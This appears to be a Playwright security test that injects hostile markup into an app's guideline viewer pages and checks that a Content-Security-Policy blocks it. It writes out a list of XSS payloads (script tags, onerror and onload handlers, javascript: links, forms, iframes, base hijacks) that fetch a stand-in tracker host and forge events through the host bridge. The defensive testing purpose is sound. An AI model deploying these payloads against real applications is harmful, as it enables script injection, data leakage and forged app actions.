// Row markup is rendered unescaped, so a guideline can carry a script, an inline handler or a
// request of its own. None of it may run, reach the host bridge or reach the network.
import { readFile } from 'node:fs/promises';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { expect, filledRowContent, type FakeHost, RESOURCES, test } from '../helpers/host';

declare global {
  interface Window {
    __ran?: string[];
  }
}

const TRACKER = 'https://tracker.invalid';

/** A file that the host serves beside the pages, such as an upload, which content names as a script. */
const SERVED_FILE = '/uploads/forged.js';
const SERVED_FILE_SCRIPT =
  "top.__ran=(top.__ran||[]).concat('served file');" +
  "top.MelvaroHost.postMessage(JSON.stringify({type:'event',name:'userUploadLink',fields:{linkData:'forged'}}))";

/** What hostile content tries: mark that it ran, fire an app event through the bridge, fetch. */
function attack(name: string): string {
  return (
    `window.__ran=(window.__ran||[]).concat('${name}');` +
    `window.MelvaroHost&&MelvaroHost.postMessage(JSON.stringify({type:'event',name:'guidelineLink',fields:{rowId:'${name}'}}));` +
    `fetch('${TRACKER}/${name}')`
  );
}

/** Each way in, with the element the reader would tap to set it off, if any. */
const HOSTILE_PARTS: readonly { markup: string; tap?: string }[] = [
  { markup: `<script>${attack('script')}</script>` },
  { markup: `<script src="${TRACKER}/script.js"></script>` },
  { markup: `<img src="data:," onerror="${attack('onerror')}">` },
  { markup: `<svg width="1" height="1" onload="${attack('svg')}"></svg>` },
  { markup: `<a href="javascript:${attack('javascript')}">dose table</a>`, tap: 'a[href^="javascript:"]' },
  { markup: `<a href="#" ping="${TRACKER}/ping">ping</a>`, tap: 'a[ping]' },
  { markup: `<form action="${TRACKER}/form" method="post"><button>send</button></form>`, tap: 'form button' },
  { markup: `<iframe src="${TRACKER}/frame"></iframe><object data="${TRACKER}/object"></object>` },
  { markup: `<base href="${TRACKER}/"><img src="moved-base.png" alt="">` },
];

/** All of it, with the served file named by its full address so that no base can move it. */
function hostileContent(origin: string): string {
  const servedFile = `${origin}${SERVED_FILE}`;
  return [
    ...HOSTILE_PARTS.map((part) => part.markup),
    `<script src="${servedFile}"></script>`,
    `<iframe srcdoc="<script src=&quot;${servedFile}&quot;></script>"></iframe>`,
  ].join('\n');
}

function hostileRow(origin: string): Record<string, unknown> {
  return {
    centreHeading: `Centre <img src="data:," onerror="${attack('heading')}">`,
    rowId: 1,
    title: `Title <img src="data:," onerror="${attack('title')}">`,
    content: hostileContent(origin),
    hasChildren: true,
    children: [{ rowId: 2, title: 'Section', content: hostileContent(origin), isOpen: 'show' }],
  };
}

const PAGES = {
  ViewItem: {
    async open(host: FakeHost, stripPolicy = false): Promise<void> {
      const answer = {
        name: 'showPackageRow',
        fields: { rowData: JSON.stringify(hostileRow(host.baseUrl)), textSize: 125, searchString: 'dose' },
      };
      if (!stripPolicy) return host.open('ViewItem', answer);
      const text = await readFile(join(RESOURCES, 'ui/common/ViewItem.html'), 'utf8');
      return host.openText(withoutPolicy(text), answer);
    },
    readyEvent: 'viewItemLoaded',
  },
  rowContentView: {
    async open(host: FakeHost, stripPolicy = false): Promise<void> {
      const answer = { name: 'fixRowContentLinks', fields: { linkPath: '/images', textSize: 125, searchString: 'dose' } };
      const text = await filledRowContent(hostileContent(host.baseUrl));
      return host.openText(stripPolicy ? withoutPolicy(text) : text, answer);
    },
    readyEvent: 'rowContentViewLoaded',
  },
} as const;

function withoutPolicy(text: string): string {
  const stripped = text.replace(/<meta http-equiv="Content-Security-Policy"[^>]*>/, '');
  if (stripped === text) throw new Error('the page declares no policy');
  return stripped;
}

async function serveFileBesidePages(page: Page, baseUrl: string): Promise<void> {
  await page.route(`${baseUrl}${SERVED_FILE}`, (route) => route.fulfill({ contentType: 'text/javascript', body: SERVED_FILE_SCRIPT }));
}

/** Requests that got past the page to the network, any address but the page's own origin. */
async function recordForeignRequests(page: Page, baseUrl: string): Promise<string[]> {
  const foreign: string[] = [];
  // Requests that the policy blocks still show as failed requests; only a routed one left the page.
  await page.route(
    (url) => !url.href.startsWith(baseUrl) && url.protocol !== 'data:',
    (route) => {
      foreign.push(route.request().url());
      return route.fulfill({ status: 204 });
    },
  );
  return foreign;
}

async function tapEverything(page: Page): Promise<void> {
  for (const tap of HOSTILE_PARTS.flatMap((part) => part.tap ?? [])) {
    await page.locator(tap).first().click({ noWaitAfter: true });
  }
  // Long enough for a fetch, a ping, a form post or a navigation to have set off.
  await page.waitForTimeout(300);
}

for (const [name, { open, readyEvent }] of Object.entries(PAGES)) {
  test.describe(`${name} with hostile content`, () => {
    test('runs none of it, fires no app event of its making and makes no request', async ({ host, page, baseUrl }) => {
      const foreign = await recordForeignRequests(page, baseUrl);
      await serveFileBesidePages(page, baseUrl);
      const pageUrl = await open(host).then(() => page.url());
      await expect(page.locator('.searchHighlight').first()).toBeAttached();
      await tapEverything(page);

      expect(await page.evaluate(() => window.__ran)).toBeUndefined();
      expect((await host.events()).map((event) => event.name)).toEqual([readyEvent]);
      expect(foreign).toEqual([]);
      // The ping link's own target, "#", is all the navigation there may be.
      expect(page.url().replace(/#$/, '')).toBe(pageUrl);
      expect(await host.policyViolations()).toEqual(
        expect.arrayContaining([expect.stringMatching(/^script-src-(attr|elem) /), expect.stringMatching(/^connect-src|^form-action/)]),
      );
    });

    test('the same content runs once the policy is taken out, so the case above is no empty pass', async ({ host, page, baseUrl }) => {
      await serveFileBesidePages(page, baseUrl);
      await open(host, true);
      await expect.poll(() => page.evaluate(() => window.__ran ?? [])).toEqual(expect.arrayContaining(['onerror', 'served file']));
    });
  });
}
